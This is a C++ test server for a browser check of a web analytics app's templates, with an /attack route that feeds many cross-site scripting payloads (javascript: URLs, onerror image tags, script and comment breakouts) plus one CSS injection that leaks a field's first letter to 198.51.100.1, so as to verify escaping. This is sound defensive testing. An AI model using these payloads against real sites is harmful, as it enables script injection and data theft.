// A small server for the browser check of the page layout. It runs the real handler chain,
// static files and language pack assets of the installation in the source tree and serves:
//   GET /            the public shell (test page) with the notice settings on
//   GET /user/pages  the user-panel shell with a report table, notice settings on
//   GET /user/empty  the user-panel shell for a user without sites, no day-range bar
//   GET /admin       the console shell with a table
//   GET /attack      tests/browser/attack_page.html: attack values in every escaping shape
//   GET /{stem}      the installation's 404.html through the renderer, status 404
// Usage: zb_browser_page_server SOURCE_DIR. It prints "listening PORT" once it accepts
// connections and stops when its standard input closes.
#include <unistd.h>

#include <cstdio>
#include <filesystem>
#include <iostream>
#include <memory>
#include <string>
#include <thread>

#include "core/brand.h"
#include "core/config.h"
#include "core/i18n.h"
#include "core/locale.h"
#include "core/page/render.h"
#include "core/project_root.h"
#include "core/web/middleware.h"
#include "core/web/reply.h"
#include "core/web/static_files.h"
#include "http/server.h"
#include "support/http/input_server.h"
#include "support/page/page_records.h"
#include "support/page/page_set.h"
#include "util/fs.h"

namespace {

using namespace zb;

int die(const std::string& message) {
  std::cerr << "page_server: " << message << std::endl;
  return 1;
}

// An installation with two language packs, switching on, and a customised main logo.
constexpr const char* kConfig = R"({
  "server": {"host": "127.0.0.1", "port": 0},
  "app": {
    "name": "Acme Insights",
    "keywords": "web analytics, privacy, self-hosted",
    "description": "Privacy-friendly web analytics for the Acme sites.",
    "logo_type": "text",
    "logo": "Acme Insights",
    "logo_icon": "bx-bar-chart-alt-2",
    "logo_icon_color": "#0f766e",
    "logo_icon_shape": "square",
    "logo_icon_size": 30,
    "logo_font_size": 17
  },
  "language": {"default": "en", "enable_switch": true}
})";

// Attack values for the escaping check, one per shape of the attack page. Each calls
// pwn.<name>() if the browser ever runs it (no quotes, so that no escaping stops it by
// chance); the page checks each comes back unchanged where it is data.
tmpl::Value AttackValues() {
  auto call = [](std::string_view name) { return "pwn." + std::string(name) + "()"; };
  auto js = [&](std::string_view name) { return "javascript:" + call(name); };
  tmpl::Value::Map p = {
      {"url_space", js("url_space")},
      {"url_tab", js("url_tab")},
      {"url_newline", js("url_newline")},
      {"url_indent", js("url_indent")},
      {"url_java", "script:" + call("url_java")},
      {"scheme_a", "javascript"},
      {"scheme_b", ":" + call("scheme_ab")},
      {"ref_query", "a b&c=d#e'\"<>"},
      {"css_url", js("css_url")},
      {"tmpl_expr", call("tmpl_expr")},
      {"tmpl_text", "${" + call("tmpl_text") + "}`+" + call("tmpl_text") + "+`"},
      {"tmpl_nested", "${" + call("tmpl_nested") + "}"},
      {"tmpl_brace", "}${" + call("tmpl_brace") + "}`"},
      {"tmpl_dollar", "{" + call("tmpl_dollar") + "}"},
      {"tmpl_attr", call("tmpl_attr")},
      {"name_if", "\"><img src=x onerror=" + call("name_if") + ">"},
      {"name_lt", call("name_lt")},
      {"ref_quot", "\");" + call("ref_quot") + ";(\""},
      {"ref_apos", "');" + call("ref_apos") + ";('"},
      {"ref_grave", "${" + call("ref_grave") + "}`"},
      {"ref_num", "');" + call("ref_num") + ";('"},
      {"ref_sol", "/;" + call("ref_sol") + ";//"},
      {"re_div", "/;" + call("re_div") + ";//"},
      {"json", tmpl::Value::map(
                   {{"[", tmpl::Value::list({"]", "</script><script>" + call("json") + "</script>", "'`"})},
                    {"a/b", 1}})},
      {"div_re", call("div_re")},
      {"svg_title", js("svg_title")},
      {"svg_title_text", "</title><img src=x onerror=" + call("svg_title_text") + ">"},
      {"math_style", "</style><img src=x onerror=" + call("math_style") + ">"},
      {"animate", js("animate")},
      {"set", js("set")},
      {"svg_script", "</script><script>" + call("svg_script") + "</script>&lt;"},
      {"cdata", "]]><script>" + call("cdata") + "</script>"},
      {"srcdoc",
       "<img src=x onerror=parent." + call("srcdoc") + "><script>parent." + call("srcdoc") + "</script>"},
      {"textarea", "\n</textarea><img src=x onerror=" + call("textarea") + ">"},
      {"pre", "\n<img src=x onerror=" + call("pre") + ">"},
      {"comment", "--><img src=x onerror=" + call("comment") + ">"},
      {"comment2", "--!><img src=x onerror=" + call("comment2") + ">"},
      {"data_url", js("data_url")},
      {"regexp_u", "a-b.c d/e[f]{g}|h$'\"`\\(i)*+?^"},
      {"regexp_class", "a-z]/\\^"},
      {"bogus", "\"><script>" + call("bogus") + "</script>"},
      {"js_html_comment", "\n" + call("js_html_comment")},
      {"hashbang", call("hashbang")},
      {"kw_of", call("kw_of")},
      {"kw_extends", call("kw_extends")},
      {"kw_default", call("kw_default")},
      {"if_paren", call("if_paren")},
      {"obj_div", call("obj_div")},
      {"ws_nbsp", call("ws_nbsp")},
      {"ws_bom", call("ws_bom")},
      {"ws_ideographic", call("ws_ideographic")},
      {"ls_close", call("ls_close")},
      {"ps_comment", call("ps_comment")},
      {"animate_list", "/ok;" + js("animate_list")},
      {"svg_style_ok", "rgb(0, 128, 0)"},
      // Restyles the page and sends the first letter of a field to another host.
      {"svg_style",
       "red} body { background: rgb(1, 2, 3) } #secret[value^=\"s\"] { background-image: "
       "url(https://198.51.100.1/s) } x {"},
      {"css_import", "data:text/css,body{background:rgb(1,2,3)}"},
      {"css_escaped_url", js("css_escaped_url")},
      {"css_image_set", js("css_image_set")},
      {"data_on", "step one"},
  };
  return tmpl::Value::map(
      {{"P", tmpl::Value(std::move(p))}, {"Control", tmpl::Value::script("ran('control');")}, {"On", true}});
}

class PageServer {
 public:
  PageServer(std::string source, std::unique_ptr<tmpl::TemplateSet> set,
             std::unique_ptr<tmpl::TemplateSet> attack)
      : source_(std::move(source)), set_(std::move(set)), attack_(std::move(attack)) {}

  void routes(http::Router& r) {
    core::registerStatic(r, source_);
    r.handle("GET /language/", core::ServeLanguagePackAsset);
    r.handle("GET /favicon.ico", [](http::Request&, http::Response& w) { w.status = 204; });
    r.handle("GET /{$}", [this](http::Request& q, http::Response& w) {
      fixture(q, w, "fixture_public.html", test::PublicRecord(), true);
    });
    r.handle("GET /user/pages", [this](http::Request& q, http::Response& w) {
      fixture(q, w, "fixture_user.html", test::UserPanelRecord(25), true);
    });
    r.handle("GET /user/empty", [this](http::Request& q, http::Response& w) {
      core::TemplateData d;
      d.Title = "Dashboard - Acme Insights";
      d.CurrentPage = "dashboard";
      d.User = core::UserInfo{8, "new.user", "", 4, false};
      d.UserSites.emplace();
      d.UserPanelNav = true;
      fixture(q, w, "fixture_user.html", std::move(d), false);
    });
    r.handle("GET /admin", [this](http::Request& q, http::Response& w) {
      fixture(q, w, "fixture_admin.html", test::ConsoleRecord(), true);
    });
    r.handle("GET /attack", [this](http::Request& q, http::Response& w) {
      // A filtered @import URL ("#ZgotmplZ") loads the page itself as a style sheet.
      if (q.headers.get("Sec-Fetch-Dest") == "style") {
        w.headers.set("Content-Type", "text/css");
        return;
      }
      std::string html;
      if (auto r = attack_->execute(html, "attack_page.html", AttackValues()); !r)
        return core::write_plain_text(w, 500, "template error: " + r.error().message);
      w.headers.set("Content-Type", "text/html; charset=utf-8");
      w.body = std::move(html);
    });
    r.handle("GET /{stem}", [](http::Request& q, http::Response& w) {
      core::RequestBinding bind(&q);
      core::TemplateData d;
      d.SiteName = core::AppSiteName();
      d.Title = "404 - " + d.SiteName + " - " + core::GetProductDisplayName();
      d.CurrentPage = "404";
      d.ErrorPath = q.path;
      w.status = 404;
      core::Render(w, "404.html", d);
    });
  }

 private:
  // Completes the record through the renderer (whose output is dropped), turns the notice
  // settings on when asked, and executes the test page.
  void fixture(http::Request& q, http::Response& w, const std::string& page, core::TemplateData d,
               bool notices) {
    core::RequestBinding bind(&q);
    if (auto done = core::RenderBytes("404.html", d); !done)
      return core::write_plain_text(w, 500, "template error: " + done.error().message);
    if (notices) test::EnableNoticeSettings(d);
    auto html = test::ExecutePage(*set_, page, d);
    if (!html) return core::write_plain_text(w, 500, "template error: " + html.error().message);
    w.headers.set("Content-Type", "text/html; charset=utf-8");
    w.body = std::move(*html);
  }

  std::string source_;
  std::unique_ptr<tmpl::TemplateSet> set_;
  std::unique_ptr<tmpl::TemplateSet> attack_;
};

}  // namespace

int main(int argc, char** argv) {
  if (argc != 2) return die("usage: zb_browser_page_server SOURCE_DIR");
  std::string source = std::filesystem::absolute(argv[1]).lexically_normal().string();
  while (source.size() > 1 && source.back() == '/') source.pop_back();

  auto tmp = std::filesystem::temp_directory_path() / ("zb-page-server-" + std::to_string(getpid()));
  std::filesystem::create_directories(tmp);
  std::string config_path = (tmp / "config.json").string();
  if (auto w = util::write_file(config_path, kConfig); !w) return die("write config: " + w.error().message);

  core::SetProjectRoot(source);
  core::set_language_dir(source + "/language");
  if (auto c = core::LoadConfig(config_path); !c) return die("load config: " + c.error().message);
  core::SetOfficialBrand(core::GetProductCode(), core::GetBrandURL());
  if (auto r = core::InitLocales(); !r) return die("i18n: " + r.error().message);
  if (auto r = core::ReloadTemplates(); !r) return die("templates: " + r.error().message);
  auto set = test::LoadPageSet(source, {source + "/tests/browser/fixtures"});
  if (!set) return die("test pages: " + set.error().message);
  auto attack = std::make_unique<tmpl::TemplateSet>();
  if (auto r = attack->parse_file(source + "/tests/browser/attack_page.html"); !r)
    return die("attack page: " + r.error().message);
  if (auto r = attack->compile(); !r) return die("attack page: " + r.error().message);

  PageServer pages(source, std::move(*set), std::move(attack));
  http::Router router;
  pages.routes(router);
  http::Handler chain = core::SecurityHeaders(core::BlockSensitivePaths(
      core::localeMiddleware([&router](http::Request& r, http::Response& w) { router.serve(r, w); })));
  if (auto served = test::ServeUntilInputCloses(router, chain); !served)
    return die("serve: " + served.error().message);
  std::error_code ec;
  std::filesystem::remove_all(tmp, ec);
  return 0;
}
